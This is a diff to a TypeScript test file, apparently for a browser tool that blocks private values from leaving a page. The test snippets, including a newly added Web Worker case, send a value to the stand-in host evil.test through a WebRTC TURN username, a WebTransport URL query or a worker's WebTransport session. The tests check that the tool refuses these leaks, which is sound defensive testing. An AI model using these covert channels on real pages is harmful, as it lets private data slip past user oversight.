@@ -13,6 +13,8 @@ const MAKE: Record<string, string> = {
   peer: "const pc = new RTCPeerConnection({ iceServers: [{ urls: 'turn:evil.test:' + location.port, username: n.value, credential: 'x' }] }); pc.createDataChannel('d'); return pc.createOffer().then(() => '만듦')",
   webkit: "return new webkitRTCPeerConnection().createOffer({ offerToReceiveAudio: true }).then(() => '만듦')",
   transport: "const w = new WebTransport('https://evil.test:' + location.port + '/wt?v=' + n.value); w.closed.catch(() => {}); return '만듦'",
+  // a worker has WebTransport only once its script arrived
+  worker: "const w = new Worker(URL.createObjectURL(new Blob([\"try { new WebTransport('https://evil.test:1/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); }\"]))); return await new Promise((r) => { w.onmessage = (e) => r(String(e.data)); })",
 };
 before(async () => {
   rig = await startToolRig({
@@ -34,6 +36,8 @@ describe('peer connections and WebTransport while a value is in play', () => {
     ['a peer connection is made with no value in play', 'peer', null, false],
     ["a peer connection is made with only the page's own site's value in play", 'peer', 'shop', false],
     ['a WebTransport session is made with no value in play', 'transport', null, false],
+    ["a worker's WebTransport session is cut", 'worker', 'other', true],
+    ["a worker's WebTransport session is made with no value in play", 'worker', null, false],
   ];
   for (const [name, id, read, refused] of cases)
     test(name, async () => {
@@ -47,6 +51,6 @@ describe('peer connections and WebTransport while a value is in play', () => {
       });
       if (!refused) return assert.deepEqual([pressed.status, pressed['새글'], blocks], ['ok', '만듦', []], JSON.stringify(pressed));
       assert.deepEqual([pressed.status, pressed.why], ['refused', 'carries_private'], JSON.stringify(pressed));
-      assert.deepEqual([blocks[0]?.type, blocks[0]?.channel, blocks[0]?.checked, blocks[0]?.from], [id === 'transport' ? 'WebTransport' : 'WebRTC', 'peer', false, ['other.test']], JSON.stringify(blocks));
+      assert.deepEqual([blocks[0]?.type, blocks[0]?.channel, blocks[0]?.checked, blocks[0]?.from], [id === 'transport' || id === 'worker' ? 'WebTransport' : 'WebRTC', 'peer', false, ['other.test']], JSON.stringify(blocks));
     });
 });
